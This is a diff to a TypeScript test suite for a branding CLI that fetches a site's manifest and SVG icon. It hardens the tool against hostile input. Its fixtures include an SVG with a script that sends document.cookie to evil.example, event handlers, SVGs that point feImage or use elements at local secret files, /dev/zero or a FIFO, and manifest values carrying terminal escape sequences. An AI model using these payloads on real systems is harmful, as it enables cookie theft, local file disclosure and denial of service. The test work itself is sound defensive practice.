@@ -446,12 +446,11 @@ describe('npm run brand, led astray by the site', { timeout: 30_000 }, () => {
     expect(markIn(dir)).toBe(shippedMark);
   });
 
-  it('saves the SVG icon as its paths alone: no script, no event attribute, no outside reference', async () => {
+  it('saves the SVG icon as its paths alone: no script, no event attribute', async () => {
     const hostile =
       '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 0 10 10" onload="alert(1)">' +
       '<script>fetch("https://evil.example/?" + document.cookie)</script>' +
-      '<circle cx="5" cy="5" r="5" fill="#F2C14E" onclick="alert(2)"/>' +
-      '<use xlink:href="https://evil.example/sprite.svg#x"/></svg>';
+      '<circle cx="5" cy="5" r="5" fill="#F2C14E" onclick="alert(2)"/></svg>';
     site = linked(ACME, hostile);
     const dir = project();
     const result = await brand(dir, [`${origin}/`, '--yes']);
@@ -459,6 +458,125 @@ describe('npm run brand, led astray by the site', { timeout: 30_000 }, () => {
     const saved = markIn(dir);
     expect(saved).not.toMatch(/script|onload|onclick|evil|href|use/i);
     expect(saved).toBe(markSvg(readMark(MARK)));
+  });
+});
+
+// A mark or a page made to read the owner's files or to keep the build busy. Each run is ended here
+// once it is over its limit, so that a run that would go on for minutes (or fill the memory) cannot.
+describe('npm run brand, given a hostile mark or page', { timeout: 60_000 }, () => {
+  const LIMIT_S = 8;
+  const secret = join(out, 'secret.svg');
+  writeFileSync(secret, MARK.replace('<circle', '<circle id="a"'));
+  const fifo = join(out, 'pipe.svg');
+  spawnSync('mkfifo', [fifo]);
+  const hostileMark = (body: string) =>
+    `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 0 10 10">${body}<rect width="9" height="9" fill="#F2C14E"/></svg>`;
+  // Drawn by a shape, so that resvg reads what the filter's image names.
+  const feImage = (href: string) =>
+    `<filter id="f"><feImage xlink:href="${href}"/></filter><rect width="5" height="5" fill="#F2C14E" filter="url(#f)"/>`;
+  let segments = 'M0 0';
+  for (let i = 0; i < 40_000; i++) segments += ` L${i % 10} ${(i * 7) % 10}`;
+
+  /** brand on the loopback site, killed if it runs past the limit and some; with how long it took. */
+  function timedBrand(dir: string, args: string[]) {
+    const started = Date.now();
+    return new Promise<{ status: number | null; stdout: string; stderr: string; seconds: number }>((resolve) => {
+      const env: NodeJS.ProcessEnv = { ...process.env, NODE_EXTRA_CA_CERTS: caFile };
+      const child = spawn(process.execPath, [join(root, 'scripts', 'identity', 'brand.mjs'), ...args], {
+        cwd: dir,
+        env,
+      });
+      const killer = setTimeout(() => child.kill('SIGKILL'), (LIMIT_S + 20) * 1000);
+      let [stdout, stderr] = ['', ''];
+      child.stdout.on('data', (chunk: Buffer) => (stdout += chunk.toString()));
+      child.stderr.on('data', (chunk: Buffer) => (stderr += chunk.toString()));
+      child.on('close', (status) => {
+        clearTimeout(killer);
+        resolve({ status, stdout, stderr, seconds: (Date.now() - started) / 1000 });
+      });
+      child.stdin.end();
+    });
+  }
+
+  it.each([
+    [
+      'a local file by its path',
+      hostileMark(`<use href="${secret}#a"/>`),
+      /<use> #1 refers to ".*secret\.svg#a", outside the mark/,
+    ],
+    [
+      'a local file as a filter image',
+      hostileMark(feImage(`file://${secret}`)),
+      /<feImage> #1 draws an image into a filter/,
+    ],
+    ['/dev/zero', hostileMark(feImage('/dev/zero')), /<feImage> #1 draws an image into a filter: remove the filter$/],
+    ['a FIFO', hostileMark(`<image href="${fifo}" width="5" height="5"/>`), /<image> #1 is an embedded image/],
+    ['a FIFO as a filter image', hostileMark(feImage(fifo)), /<feImage> #1 draws an image into a filter/],
+    [
+      '40,000 path segments',
+      hostileMark(`<path fill="#112233" d="${segments}Z"/>`),
+      /is too detailed for an icon, with 400\d\d path points \(at most \d+ are taken\): simplify the paths/,
+    ],
+  ])('keeps the mark, with one line, within the limit, given %s', async (_name, mark, note) => {
+    site = linked(ACME, mark);
+    const dir = project();
+    const result = await timedBrand(dir, [`${origin}/`, '--yes', '--timeout', String(LIMIT_S)]);
+    expect(result.status, result.stderr).toBe(0);
+    const notes = result.stdout.split('\n').filter((line) => line.includes('assets-src/mark.svg stays'));
+    expect(notes).toEqual([expect.stringMatching(/^note: assets-src\/mark\.svg stays: https:\/\/.*\/mark\.svg: /)]);
+    expect(notes[0]).toMatch(note);
+    expect(result.seconds).toBeLessThan(LIMIT_S);
+    expect(markIn(dir)).toBe(shippedMark);
+    // The rest of what the site proposes is still taken.
+    expect(identityIn(dir)).toMatchObject({ label: 'Acme Tours' });
+  });
+
+  it('stops generate --check on such a mark in the project, in one line, within the limit', () => {
+    const dir = project();
+    writeFileSync(join(dir, 'identity.json'), shipped);
+    writeFileSync(join(dir, 'assets-src', 'mark.svg'), hostileMark(feImage(fifo)));
+    const started = Date.now();
+    const result = spawnSync(process.execPath, [join(root, 'scripts', 'identity', 'generate.mjs'), '--check'], {
+      cwd: dir,
+      encoding: 'utf8',
+      timeout: (LIMIT_S + 20) * 1000,
+      killSignal: 'SIGKILL',
+    });
+    expect(result.status).toBe(1);
+    expect(result.stderr.trim().split('\n')).toEqual([
+      'assets-src/mark.svg: <feImage> #1 draws an image into a filter: remove the filter',
+    ]);
+    expect((Date.now() - started) / 1000).toBeLessThan(LIMIT_S);
+  });
+
+  // eslint-disable-next-line no-control-regex -- control characters are what this looks for
+  const TERMINAL_CONTROLS = /[\u0000-\u0009\u000b-\u001f\u007f-\u009f\u202a-\u202e\u2066-\u2069]/;
+  it('shows what the site sent as escapes, never as bytes the terminal would run', async () => {
+    // A manifest that sets the terminal's title, then one whose name would clear the screen (C1's CSI).
+    site = {
+      '/': page('<link rel="manifest" href="/m.json">'),
+      '/m.json': ['application/manifest+json', '\u001b]0;owned\u0007{}'],
+    };
+    const broken = await timedBrand(project(), [`${origin}/`, '--yes']);
+    expect(broken.status).toBe(1);
+    expect(broken.stderr.trim().split('\n')).toEqual([expect.stringMatching(/\/m\.json is not JSON \(.*\\u001b/)]);
+    expect(broken.stderr).not.toMatch(TERMINAL_CONTROLS);
+
+    site = linked({ ...ACME, short_name: 'Acme\u009b2J\u202eTours', theme_color: '\u001b[31mred' });
+    const noted = await timedBrand(project(), [`${origin}/`, '--yes']);
+    expect(noted.status, noted.stderr).toBe(0);
+    expect(noted.stdout).toContain('the manifest\'s short_name "Acme\\u009b2J\\u202eTours"');
+    expect(noted.stdout).toContain('the manifest\'s theme_color "\\u001b[31mred" is not a CSS colour');
+    expect(noted.stdout).not.toMatch(TERMINAL_CONTROLS);
+  });
+
+  it('reads a megabyte page of "<!--" at once, and says in one line that it links no manifest', async () => {
+    site = { '/': ['text/html', '<!--'.repeat(256 * 1024 - 1)] };
+    const dir = project();
+    const result = await timedBrand(dir, [`${origin}/`, '--yes', '--timeout', String(LIMIT_S)]);
+    expect(result.status).toBe(1);
+    expect(result.stderr.trim().split('\n')).toEqual([expect.stringMatching(/ links no web app manifest/)]);
+    expect(result.seconds).toBeLessThan(LIMIT_S);
   });
 });
 
